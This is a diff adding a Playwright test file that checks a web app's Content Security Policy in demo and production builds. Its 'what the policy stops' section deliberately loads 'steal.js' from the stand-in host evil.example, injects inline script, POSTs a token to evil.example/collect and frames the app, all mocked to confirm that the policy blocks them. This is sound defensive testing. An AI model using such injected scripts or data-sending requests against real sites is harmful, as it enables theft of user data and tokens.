@@ -1,0 +1,191 @@
+import { test as base, type Page } from '@playwright/test';
+import { existsSync } from 'node:fs';
+import type { Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import path from 'node:path';
+
+import { expect, expectNoAxeViolations, openApp, test } from './fixtures';
+
+const productionDir = path.resolve(__dirname, '..', process.env.WEB_DIST_ROOT ?? 'dist', 'web');
+
+type Violation = { directive: string; blocked: string; source: string };
+
+/** Collects every report of the page's policy from the first script on, in every frame of the page. */
+async function watchPolicyViolations(page: Page): Promise<() => Promise<Violation[]>> {
+  await page.addInitScript(() => {
+    const reports: { directive: string; blocked: string; source: string }[] = [];
+    (window as unknown as { __policyViolations: typeof reports }).__policyViolations = reports;
+    document.addEventListener('securitypolicyviolation', (event) => {
+      reports.push({
+        directive: event.effectiveDirective,
+        blocked: event.blockedURI,
+        source: event.sourceFile,
+      });
+    });
+  });
+  // The meta tag and the header are two policies: a blocked load is reported once by each.
+  return async () => {
+    const reports = await page.evaluate(
+      () => (window as unknown as { __policyViolations: Violation[] }).__policyViolations ?? [],
+    );
+    const seen = new Set<string>();
+    return reports.filter((report) => {
+      const key = JSON.stringify(report);
+      return !seen.has(key) && Boolean(seen.add(key));
+    });
+  };
+}
+
+// The demo build runs against its stand-in API, served by the same server (and policy) as the app.
+test.describe('the demo build under its policy', () => {
+  // No outside host answers on a test machine; the listed outside scripts get an empty answer, once the
+  // policy has let the page ask for them.
+  test.beforeEach(async ({ context }) => {
+    await context.route(/^https:\/\/appleid\.cdn-apple\.com\//, (route) =>
+      route.fulfill({ contentType: 'text/javascript', body: '' }),
+    );
+  });
+
+  test('carries the policy as a meta tag and as a header that also refuses framing', async ({ page }) => {
+    const answer = await page.goto('/');
+    const header = answer?.headers()['content-security-policy'] ?? '';
+    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+
+    expect(meta).toContain("script-src 'self'");
+    expect(meta).toContain("object-src 'none'");
+    expect(meta).toContain("base-uri 'none'");
+    expect(header).toBe(`${meta}; frame-ancestors 'none'`);
+  });
+
+  test('reports no violation on the first screen', async ({ page }) => {
+    const violations = await watchPolicyViolations(page);
+    await openApp(page);
+    await page.waitForLoadState('networkidle');
+    await expectNoAxeViolations(page);
+    expect(await violations()).toEqual([]);
+  });
+
+  // The demo pages draw animations, pick files into the page and frame them, and scroll long lists.
+  for (const route of ['/kit-preview', '/upload-preview', '/processing-preview', '/list-bench?rows=50']) {
+    test(`reports no violation on ${route}`, async ({ page }) => {
+      const violations = await watchPolicyViolations(page);
+      await openApp(page, route);
+      await page.waitForLoadState('networkidle');
+      expect(await violations()).toEqual([]);
+    });
+  }
+
+  test('answers the platform API from the stand-in worker under the policy', async ({ page }) => {
+    const violations = await watchPolicyViolations(page);
+    await openApp(page);
+    const status = await page.evaluate(async () => {
+      const answer = await fetch('https://www.velmora.pl/api/beneficiary/v1/person', {
+        headers: { 'velmora-user-token': 'demo-token-beneficiary' },
+      });
+      return answer.status;
+    });
+    expect(status).toBe(200);
+    expect(await violations()).toEqual([]);
+  });
+});
+
+// Each check below provokes what the policy must stop, so the page reports errors on purpose.
+base.describe('what the policy stops', () => {
+  base('a script from another site, and inline script', async ({ page }) => {
+    const violations = await watchPolicyViolations(page);
+    await page.route('https://evil.example/**', (route) =>
+      route.fulfill({ contentType: 'text/javascript', body: 'window.__stolen = localStorage.length;' }),
+    );
+    await openApp(page);
+
+    await page.evaluate(() => {
+      const outside = document.createElement('script');
+      outside.src = 'https://evil.example/steal.js';
+      document.head.appendChild(outside);
+      const inline = document.createElement('script');
+      inline.textContent = 'window.__inline = true;';
+      document.head.appendChild(inline);
+    });
+
+    await expect
+      .poll(async () =>
+        (await violations()).map(({ directive, blocked }) => `${directive} ${blocked}`).sort(),
+      )
+      .toEqual(['script-src-elem https://evil.example/steal.js', 'script-src-elem inline']);
+    expect(await page.evaluate(() => 'window.__stolen' in window || '__inline' in window)).toBe(false);
+  });
+
+  base('a request that would carry data to another site', async ({ page }) => {
+    const violations = await watchPolicyViolations(page);
+    await openApp(page);
+
+    const sent = await page.evaluate(() =>
+      fetch('https://evil.example/collect', { method: 'POST', body: 'token' }).then(
+        () => true,
+        () => false,
+      ),
+    );
+
+    expect(sent).toBe(false);
+    expect((await violations()).map(({ directive, blocked }) => [directive, blocked])).toEqual([
+      ['connect-src', 'https://evil.example/collect'],
+    ]);
+  });
+
+  base('framing of the panel by another site', async ({ page, baseURL }) => {
+    await page.route('https://evil.example/', (route) =>
+      route.fulfill({
+        contentType: 'text/html',
+        body: `<!doctype html><title>x</title><iframe id="panel" src="${baseURL}/"></iframe>`,
+      }),
+    );
+    await page.goto('https://evil.example/');
+    await page.waitForTimeout(0);
+
+    const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
+    await expect.poll(() => frame?.url()).not.toBe(undefined);
+    await expect(page.frameLocator('#panel').getByTestId('app-root')).toHaveCount(0);
+  });
+});
+
+base.describe('the production build', () => {
+  let server: Server;
+  let origin: string;
+
+  base.beforeAll(async () => {
+    expect(existsSync(productionDir), 'run the production export first').toBe(true);
+    const { serve } = (await import('../scripts/serve.mjs')) as {
+      serve: (root: string, options: { port: number; host: string }) => Promise<Server>;
+    };
+    server = await serve(productionDir, { port: 0, host: '127.0.0.1' });
+    origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
+  });
+
+  base.afterAll(async () => {
+    await new Promise((resolve) => server?.close(resolve));
+  });
+
+  base('starts without a single report of its policy', async ({ page }) => {
+    const errors: string[] = [];
+    page.on('pageerror', (error) => errors.push(error.message));
+    page.on('console', (message) => {
+      if (message.type() === 'error' && /Content.Security.Policy|Refused to/i.test(message.text())) {
+        errors.push(message.text());
+      }
+    });
+    const violations = await watchPolicyViolations(page);
+    // No platform or outside service answers on this machine; whatever the page asks of them gets an empty
+    // answer, after its policy has let the request go.
+    await page.route(/^https:\/\//, (route) => route.fulfill({ status: 204, body: '' }));
+
+    const answer = await page.goto(`${origin}/`);
+    await expect(page.getByTestId('app-root')).toBeVisible();
+    await page.waitForLoadState('networkidle');
+
+    expect(answer?.headers()['content-security-policy']).toMatch(
+      /script-src 'self'.*frame-ancestors 'none'$/,
+    );
+    expect(await violations()).toEqual([]);
+    expect(errors).toEqual([]);
+  });
+});
